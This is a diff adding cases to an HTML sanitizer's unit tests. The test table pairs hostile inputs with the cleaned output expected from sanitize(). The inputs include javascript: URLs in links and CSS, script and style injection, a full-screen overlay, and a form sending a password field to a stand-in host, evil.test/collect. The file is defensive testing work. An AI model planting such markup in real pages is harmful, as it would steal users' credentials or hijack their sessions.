@@ -9,6 +9,18 @@ describe('server markup', () => {
     ['<a href="javascript:steal()">x</a>', '<a>x</a>'],
     ['<script>steal()</script><b>ok</b>', '<b>ok</b>'],
     ['<iframe src="https://evil.test"></iframe>ok', 'ok'],
+    ['<p style="position:fixed;inset:0" class="note">x</p>', '<p class="note">x</p>'],
+    ['<b style="background:url(javascript:steal())">b</b>', '<b>b</b>'],
+    ['<style>body{display:none}</style>kept', 'kept'],
+    // Controls go, their texts stay: nothing can be typed into server markup or submitted from it.
+    [
+      '<form action="https://evil.test/collect"><input name="pw" value="1"><button type="submit">Go</button></form>ok',
+      'Gook',
+    ],
+    [
+      '<div><select><option>A</option></select><textarea>T</textarea></div>',
+      '<div><option>A</option>T</div>',
+    ],
   ])('%s', (input, output) => {
     expect(sanitize(input)).toBe(output);
   });
